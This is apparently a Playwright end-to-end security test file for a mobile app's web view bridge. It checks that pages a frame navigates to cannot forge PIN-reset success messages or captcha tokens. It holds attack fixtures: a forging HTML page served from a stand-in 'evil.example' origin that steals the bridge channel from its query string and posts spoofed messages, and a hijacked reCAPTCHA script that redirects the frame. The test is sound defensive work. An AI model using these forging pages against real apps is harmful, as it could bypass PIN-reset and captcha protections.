import type {Frame} from 'playwright-core';
import {expectThat, test, waitUntil, type E2EContext, type Page} from './harness';

// The web view's bridge answers only the document it drew: a page the frame goes to afterwards
// cannot post as that document, even one that knows the drawn page's channel.

const EVIL = 'https://evil.example';
const PROVIDER_SCRIPT = (url: URL) =>
  url.origin === 'https://www.google.com' && url.pathname === '/recaptcha/api.js';

interface LoggedRequest {
  operationName: string | null;
  variables: unknown;
}

/** The channel of the bridge in the document the app drew into a frame. */
const channelOf = (frame: Frame) =>
  frame.evaluate(
    () => /var channel = "([^"]+)"/.exec(document.scripts[0]?.textContent ?? '')?.[1] ?? '',
  );

/**
 * A page that posts `text` in every way a page can reach the app: through a bridge the frame
 * may still hold, as a bridge record with the stolen channel (from its query), and as a plain
 * message; then it marks itself as done.
 */
const forgingPage = (text: string) => `<!doctype html><html><head><title>x</title><script>
  var channel = new URLSearchParams(location.search).get('c');
  var text = ${JSON.stringify(text)};
  if (window.ReactNativeWebView) { window.ReactNativeWebView.postMessage(text); }
  parent.postMessage({tavloWebView: channel, kind: 'message', data: text}, '*');
  parent.postMessage(text, '*');
  window.posted = true;
</script></head><body>forged</body></html>`;

/** Serves the forging page at `origin` for every path. */
async function serveForgery(page: Page, origin: string, path: string, text: string) {
  await page
    .context()
    .route(`${origin}${path}*`, route =>
      route.fulfill({contentType: 'text/html', body: forgingPage(text)}),
    );
}

async function forgeryPosted(page: Page, origin: string) {
  await waitUntil(
    `the page of ${origin} to post`,
    async () => {
      const frame = page.frames().find(f => f.url().startsWith(origin));
      return frame && (await frame.evaluate(() => (window as {posted?: boolean}).posted));
    },
    8000,
  );
  // Time for the app to take the messages, if it would.
  await page.waitForTimeout(300);
}

async function openResetPin(context: E2EContext) {
  const {page, open, service} = context;
  await page.context().route(PROVIDER_SCRIPT, async route => {
    const reply = await fetch(`${service.url}/captcha/api.js`);
    await route.fulfill({contentType: 'text/javascript', body: await reply.text()});
  });
  await open();
  await page.getByRole('button', {name: 'Get Started'}).click();
  // A number whose first step is the PIN of a returning member.
  await page.getByLabel('Mobile number', {exact: true}).fill('9000000001');
  await page.getByRole('button', {name: 'Submit'}).click();
  await page.getByRole('button', {name: 'Accept'}).click();
  await page.getByText('Enter your 6-digit PIN').waitFor();
  await page.getByText('Reset PIN', {exact: true}).click();
  const element = await page.locator('iframe[title="Reset PIN"]').elementHandle();
  const frame = await element?.contentFrame();
  expectThat(frame, 'the reset page is drawn in a frame');
  await frame.getByRole('button', {name: 'Reset PIN'}).waitFor();
  return frame;
}

async function resetSucceeded({hook}: E2EContext) {
  return (await hook<{title: string}[]>('alerts')).some(a => a.title === 'Reset PIN Successful');
}

/** Sends the frame's document elsewhere by itself: by a script, or by a form it submits. */
const LEAVE_BY = {
  script: (to: string) => {
    location.href = to;
  },
  form: (to: string) => {
    const form = document.createElement('form');
    form.method = 'post';
    form.action = to;
    document.documentElement.append(form);
    form.submit();
  },
};
type LeaveBy = keyof typeof LEAVE_BY;

async function resetFrame(page: Page) {
  const frame = await (
    await page.locator('iframe[title="Reset PIN"]').elementHandle()
  )?.contentFrame();
  expectThat(frame, 'the reset page is drawn in a frame');
  await frame.getByRole('button', {name: 'Reset PIN'}).waitFor();
  return frame;
}

test('the reset-PIN page closes only on its own message, not on one from a page the frame went to', async context => {
  const {page, hook} = context;
  await serveForgery(page, EVIL, '/', 'ResetPin Success');
  await openResetPin(context);
  for (const how of Object.keys(LEAVE_BY) as LeaveBy[]) {
    const frame = await resetFrame(page);
    const channel = await channelOf(frame);
    expectThat(channel, 'the drawn page has a bridge');
    await frame.evaluate(`(${LEAVE_BY[how]})(${JSON.stringify(`${EVIL}/${how}?c=${channel}`)})`);
    await forgeryPosted(page, EVIL);
    expectThat(!(await resetSucceeded(context)), `a page reached by ${how} resets nothing`);
    expectThat((await hook('focusedRoute')) === 'ResetPin', 'the reset page stays open');
    // Drawn afresh for the next round.
    await hook('pressBack');
    await page.getByText('Reset PIN', {exact: true}).click();
  }

  // The page the app drew still speaks for itself.
  const own = await resetFrame(page);
  await own.getByLabel('New 6-digit PIN').fill('424242');
  await own.getByLabel('Confirm your new PIN').fill('424242');
  await own.getByRole('button', {name: 'Reset PIN'}).click();
  await waitUntil('the reset to be reported', () => resetSucceeded(context));
  await page.getByText('Enter your 6-digit PIN').waitFor();
});

async function initAccountInputs({service}: E2EContext) {
  const {requests} = (await service.control('log')) as {requests: LoggedRequest[]};
  return requests
    .filter(r => r.operationName === 'initAccount')
    .map(r => (r.variables as {input: Record<string, unknown>}).input);
}

const FORGED = JSON.stringify({success: true, captchaToken: 'forged-token'});

for (const how of Object.keys(LEAVE_BY) as LeaveBy[]) {
  test(`a captcha page sent to the provider's origin by ${how} is taken down; no forged token is sent`, async context => {
    const {page, open} = context;
    await serveForgery(page, 'https://www.google.com', '/forged', FORGED);
    // The provider's script has turned against the page: it never gives a token, and sends
    // the frame to a page of an allowed origin that knows the page's channel.
    await page.context().route(PROVIDER_SCRIPT, route =>
      route.fulfill({
        contentType: 'text/javascript',
        body: `window.grecaptcha = {ready: function () {}};
          document.addEventListener('DOMContentLoaded', function () {
            var c = /var channel = "([^"]+)"/.exec(document.scripts[0].textContent)[1];
            (${LEAVE_BY[how]})('https://www.google.com/forged?c=' + c);
          });`,
      }),
    );
    await open();
    await page.getByRole('button', {name: 'Get Started'}).click();
    await page.getByLabel('Mobile number', {exact: true}).fill('9171234567');
    await page.getByRole('button', {name: 'Submit'}).click();
    await page.getByRole('button', {name: 'Accept'}).click();
    // The view cannot read where the page went, so it counts as a page that failed to load.
    const [input] = await waitUntil('initAccount to reach the service', async () => {
      const found = await initAccountInputs(context);
      return found.length > 0 && found;
    });
    expectThat(!('captchaToken' in input), `no token is sent: ${JSON.stringify(input)}`);
    await page.getByText('Verify your account').waitFor();
  });
}
